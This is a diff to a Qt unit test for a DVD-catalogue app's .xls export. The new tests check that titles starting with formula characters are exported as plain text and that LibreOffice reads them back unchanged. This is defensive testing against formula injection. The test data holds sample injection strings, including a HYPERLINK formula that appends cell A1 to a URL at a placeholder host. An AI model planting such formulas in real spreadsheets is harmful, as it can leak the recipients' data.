@@ -1,9 +1,12 @@
 #include "Archivio.h"
 #include "Esportazione.h"
 #include "LimiteFile.h"
+#include "Testo.h"
 
 #include <QDir>
 #include <QFile>
+#include <QProcess>
+#include <QStandardPaths>
 #include <QTemporaryDir>
 #include <QTest>
 
@@ -42,6 +45,8 @@ private slots:
     void cellaLunghissima();
     void molteSchede_data();
     void molteSchede();
+    void formuleComeTesto_data();
+    void formuleComeTesto();
 
 private:
     QString percorso(const char *nome) const { return m_dir.filePath(QLatin1String(nome)); }
@@ -144,10 +149,11 @@ void TestEsportazione::cellaLunghissima() {
         return s.termina();
     };
     QVERIFY(scrivi(percorso("lunga.xls"), colonna, testo));
-    QVERIFY(scrivi(percorso("segno.xls"), colonna, QStringLiteral("@SEGNO@")));
+    // Not starting with '@': such a cell is written as text only (formuleComeTesto).
+    QVERIFY(scrivi(percorso("segno.xls"), colonna, QStringLiteral("SEGNO@@")));
     QByteArray riferimento = leggi(percorso("segno.xls"));
-    QCOMPARE(riferimento.count("@SEGNO@"), 1);
-    riferimento.replace("@SEGNO@", attesa);
+    QCOMPARE(riferimento.count("SEGNO@@"), 1);
+    riferimento.replace("SEGNO@@", attesa);
     QCOMPARE(leggi(percorso("lunga.xls")), riferimento);
 }
 
@@ -192,6 +198,87 @@ void TestEsportazione::molteSchede() {
     const QByteArray attesa = leggi(percorso("riga_per_riga.xls"));
     QCOMPARE(attesa.count("<tr>"), schede + 1);
     QVERIFY(leggi(percorso("molte.xls")) == attesa);
+}
+
+namespace {
+// The first cell of the second line of a CSV file (the first record's title), unquoted.
+QString primaCellaDelPrimoRecord(const QByteArray &csv) {
+    const qsizetype a = csv.indexOf('\n');
+    if (a < 0)
+        return {};
+    QByteArrayView riga = QByteArrayView(csv).sliced(a + 1);
+    QByteArray cella;
+    if (riga.startsWith('"')) {
+        for (qsizetype i = 1; i < riga.size(); ++i) {
+            if (riga[i] == '"' && i + 1 < riga.size() && riga[i + 1] == '"')
+                cella.append('"'), ++i;
+            else if (riga[i] == '"')
+                break;
+            else
+                cella.append(riga[i]);
+        }
+    } else {
+        qsizetype fine = 0;
+        while (fine < riga.size() && riga[fine] != ',' && riga[fine] != '\n' && riga[fine] != '\r')
+            ++fine;
+        cella = riga.first(fine).toByteArray();
+    }
+    return QString::fromUtf8(cella);
+}
+} // namespace
+
+void TestEsportazione::formuleComeTesto_data() {
+    // Texts a spreadsheet would compute; the last, an ordinary title, keeps the cell it always had.
+    QTest::addColumn<QString>("titolo");
+    QTest::addColumn<bool>("formato");
+    QTest::newRow("=") << "=1+1" << true;
+    QTest::newRow("= con collegamento") << "=HYPERLINK(\"http://esempio.it/?\"&A1,\"clic\")" << true;
+    QTest::newRow("+") << "+1+2" << true;
+    QTest::newRow("-") << "-1+2" << true;
+    QTest::newRow("@") << "@SUM(1,2)" << true;
+    QTest::newRow("tabulazione poi =") << "\t=1+1" << true;
+    QTest::newRow("a capo poi =") << "\r=1+1" << true;
+    QTest::newRow("titolo comune") << "1+1=2" << false;
+}
+
+void TestEsportazione::formuleComeTesto() {
+    QFETCH(QString, titolo);
+    QFETCH(bool, formato);
+    // One file per row: LibreOffice names its output after its input.
+    static int riga = 0;
+    const QString nome = QStringLiteral("formula%1").arg(++riga);
+    ArchivioDVD a;
+    a.subApriArchivio(percorso(qPrintable(nome + ".dvd")));
+    SchedaDVD s;
+    s.setCampo(Campo::Titolo, titolo);
+    s.setCampo(Campo::Regista, QStringLiteral("Regista"));
+    a.subAccodaScheda(s);
+    const QString xls = percorso(qPrintable(nome + ".xls"));
+    QVERIFY_THROWS_NO_EXCEPTION(Esportazione::esportaArchivio(a, xls));
+    // The visible text as typed (the blanks around it trimmed, as for every cell); only the cell's opening tag
+    // says "text".
+    const QByteArray dati = leggi(xls);
+    const QByteArray visibile = Testo::aCp1252(titolo.trimmed()).replace("&", "&amp;");
+    const QByteArray soloTesto = "<td style=\"text-align: left; mso-number-format:'\\@';\" sdnum=\"1040;0;@\">";
+    QCOMPARE(dati.count(soloTesto + visibile + "</td>"), formato ? 1 : 0);
+    QCOMPARE(dati.count(soloTesto), formato ? 1 : 0);
+    QCOMPARE(dati.count("<td style=\"text-align: left;\">" + visibile + "</td>"), formato ? 0 : 1);
+
+    const QString soffice = QStandardPaths::findExecutable(QStringLiteral("soffice"));
+    if (soffice.isEmpty())
+        QSKIP("LibreOffice (soffice) non è installato: la lettura della cella con LibreOffice non è stata provata "
+              "(apt-get install libreoffice-calc-nogui).");
+    // A profile of its own, so no other LibreOffice and no setting of the machine's user is involved.
+    QProcess p;
+    p.start(soffice, {QStringLiteral("-env:UserInstallation=file://") + percorso("profilo_libreoffice"),
+                      QStringLiteral("--headless"), QStringLiteral("--convert-to"),
+                      QStringLiteral("csv:Text - txt - csv (StarCalc):44,34,76"), QStringLiteral("--outdir"),
+                      m_dir.path(), xls});
+    QVERIFY(p.waitForFinished(180000));
+    QCOMPARE(p.exitCode(), 0);
+    const QByteArray csv = leggi(percorso(qPrintable(nome + ".csv")));
+    QVERIFY2(!csv.isEmpty(), p.readAllStandardError().constData());
+    QCOMPARE(primaCellaDelPrimoRecord(csv), titolo.trimmed());
 }
 
 QTEST_APPLESS_MAIN(TestEsportazione)
